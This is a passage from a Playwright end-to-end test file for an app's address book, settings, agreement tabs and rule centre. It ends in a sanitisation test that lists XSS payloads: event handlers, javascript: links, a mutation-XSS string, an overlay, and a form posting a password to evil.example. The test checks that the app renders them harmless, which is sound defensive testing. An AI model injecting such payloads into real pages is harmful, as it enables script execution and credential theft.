    await expect(cards).toHaveCount(2)
    // The address added last comes first in the list and carries the default mark.
    await expect(cards.first()).toContainText('李四')
    await expect(cards.first()).toContainText('默认')

    // The second card is the one added first; the name in the form confirms that it opened on the
    // record whose button was pressed.
    await cards.nth(1).getByTestId('address-edit').click()
    const form = pageOf(page, 'pages/system/update_address')
    await expect(form.getByTestId('addr-consignee').locator('input')).toHaveValue('王小明')
    await form.getByTestId('addr-address').locator('input').fill('滨海大道88号')
    await form.getByTestId('addr-save').click()
    await expect(form).toHaveCount(0, { timeout: 4000 })
    // Still two cards: the save changed the existing address and did not add a third.
    await expect(cards).toHaveCount(2)
    await expect(list).toContainText('滨海大道88号')

    // The first card is still the later address, since the edit did not reorder the list. What
    // remains must be the edited one.
    await cards.first().getByTestId('address-delete').click()
    await confirmDialog(page, '是否确认删除该地址？')
    await expect(toastText(page, '删除成功')).toBeVisible()
    await expect(cards).toHaveCount(1)
    await expect(cards.first()).toContainText('王小明')
  })

  test('the settings check for a new version and find none', async ({ page }) => {
    const phone = newPhone()
    await registerAtService(page, phone, 'abc123')
    await signInAs(page, page.request, phone)
    const settings = await openSettings(page)
    await settings.getByText('版本更新').click()
    // Finding nothing new is answered with a popup of its own, so the tap on the menu entry is not
    // left without a visible result.
    const popup = page.getByTestId('no-new-version')
    await expect(popup).toBeVisible()
    await expect(popup).toContainText('暂无新版本')
    await quietShot(page, 'account-no-new-version')
    await popup.getByRole('button', { name: '关闭' }).click()
    await expect(popup).toBeHidden()
  })
})

test.describe('agreements and rules', () => {
  test('the login links open the agreements at their code; an unknown code shows the first; the rule centre shows its rules', async ({ page }) => {
    const login = await openLogin(page)
    await login.getByText('《隐私政策》').click()
    const agreements = pageOf(page, 'pages/system/privacy_agreement')
    await expect(agreements.getByText('猜你想问')).toBeVisible()
    await expect(agreements.getByTestId('document-tab')).toHaveCount(8)
    // The selected tab shows that the link passed on the right code, independently of the document
    // text below.
    await expect(agreements.locator('[aria-selected="true"]')).toHaveText('隐私政策')
    await expect(agreements.getByTestId('document-content')).toContainText('我们如何收集和使用您的个人信息')
    await quietShot(page, 'account-privacy-agreement')
    const content = agreements.getByTestId('document-content')
    await agreements.getByTestId('document-tab').filter({ hasText: '服务协议' }).click()
    await expect(content).toContainText('服务内容')
    // on a short screen the document scrolls beside the tabs; another one opens at its top
    await page.setViewportSize({ width: 375, height: 667 })
    // Scrolled to the end first, and the position is checked to be above 0. Otherwise the later
    // check for 0 would also pass on a document too short to scroll.
    await content.evaluate((el) => el.scrollTo(0, el.scrollHeight))
    await expect.poll(() => content.evaluate((el) => el.scrollTop)).toBeGreaterThan(0)
    await expect(agreements.getByText('猜你想问')).toBeInViewport()
    await agreements.getByTestId('document-tab').filter({ hasText: '隐私政策' }).click()
    await expect(content).toContainText('我们如何收集和使用您的个人信息')
    await expect.poll(() => content.evaluate((el) => el.scrollTop)).toBe(0)
    await page.setViewportSize({ width: 390, height: 844 })
    await agreements.getByTestId('document-tab').filter({ hasText: '服务协议' }).click()
    await page.goBack()
    // The page was left on the other agreement's tab and is opened anew through a different link,
    // so the selection has to follow the link.
    await login.getByText('《服务协议》').click()
    await expect(pageOf(page, 'pages/system/privacy_agreement').locator('[aria-selected="true"]')).toHaveText('服务协议')

    await startAt(page, 'pages/system/privacy_agreement?code=99')
    // No document has the code 99, and the first tab is shown instead of an empty page.
    await expect(pageOf(page, 'pages/system/privacy_agreement').locator('[aria-selected="true"]')).toHaveText('用户行为规范')

    await startAt(page, 'pages/system/rule_center?code=2')
    const rules = pageOf(page, 'pages/system/rule_center')
    await expect(rules.locator('[aria-selected="true"]')).toHaveText('提现规则')
    await expect(rules.getByTestId('document-tab')).toHaveCount(8)
    await expect(rules.getByText('春节活动规则')).toHaveCount(0)
    await quietShot(page, 'account-rule-center')
  })

  test('a hostile document renders harmless', async ({ page }) => {
    // Each script sets the same variable to a different number, so a failing check shows which of
    // them ran: 1 for the click handler, 3 for the broken picture, 4 for the link. The remaining
    // entries try to submit a form, cover the screen or hide the page.
    const hostile = [
      '<p onclick="window.__pwned=1">正文<script>window.__pwned=2</script>继续</p>',
      '<img src="x" onerror="window.__pwned=3">',
      '<a href="javascript:window.__pwned=4" data-testid="evil-link">脚本链接</a>',
      '<a href="https://example.com/terms">外部链接</a>',
      '<iframe src="javascript:parent.__pwned=5"></iframe>',
      '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
      '<div style="position:fixed;inset:0;z-index:99999;background:red">遮罩</div>',
      '<svg><script>window.__pwned=6</script></svg>',
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=7">',
      '<style>body{display:none}</style>',
    ].join('')
    // The reply holds the documents that were replaced; they are kept so that they can be put back
    // at the end.
    const replaced = await (
      await page.request.post('/sandbox/documents', { data: { kind: 'agreements', documents: [{ code: 7, title: '服务协议', content: hostile }] } })
    ).json()
    try {
      const dialogs: string[] = []
      // Once a listener is registered, a dialog blocks the page until it is answered, so each one
      // is noted and dismissed.
      page.on('dialog', (d) => {
        dialogs.push(d.message())
        void d.dismiss()
      })
      await startAt(page, 'pages/system/privacy_agreement?code=7')
      const text = pageOf(page, 'pages/system/privacy_agreement').getByTestId('rich-text')
      // The two halves of the paragraph join up: the script between them is gone together with its
      // text, while the words around it stay.
      await expect(text).toContainText('正文继续')
      await expect(text).toContainText('遮罩')
      // every picture has finished (or failed) loading, so an onerror left in would have run
      await expect.poll(() => text.locator('img').evaluateAll((imgs) => imgs.every((img) => (img as HTMLImageElement).complete))).toBe(true)
      // These clicks give the handler and the script link their chance to run before the variable
      // is read.
      await text.getByText('正文').click()
      await text.getByText('脚本链接').click()
      expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
      expect(dialogs).toEqual([])
      // Looks at the markup as well as at the effects, since an element left in place could act
      // later or in another browser.
      expect(await text.locator('script, iframe, form, input, style, svg, math').count()).toBe(0)
      expect(
        await text.evaluate((el) => [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => a.name)).filter((n) => n.startsWith('on'))),
      ).toEqual([])
      // One of the two links keeps its address, the ordinary https one. The text of the script
      // link stays readable, but it no longer leads anywhere.
      await expect(text.locator('a[href]')).toHaveCount(1)
      await expect(text.locator('a[href]')).toHaveAttribute('rel', 'noopener noreferrer nofollow')
      // The block asked for a fixed position over the whole screen; static means it now flows with
      // the text and cannot cover the page's controls.
      const overlay = await text.getByText('遮罩').evaluate((el) => getComputedStyle(el).position)
      expect(overlay).toBe('static')
      await expect(page.getByText('猜你想问')).toBeVisible()
      await quietShot(page, 'account-hostile-document')
    } finally {
      // Runs even when a check above fails, because the agreements are shared by the service and
      // other tests read them.
      await page.request.post('/sandbox/documents', { data: { kind: 'agreements', documents: replaced.data } })
    }
  })
})
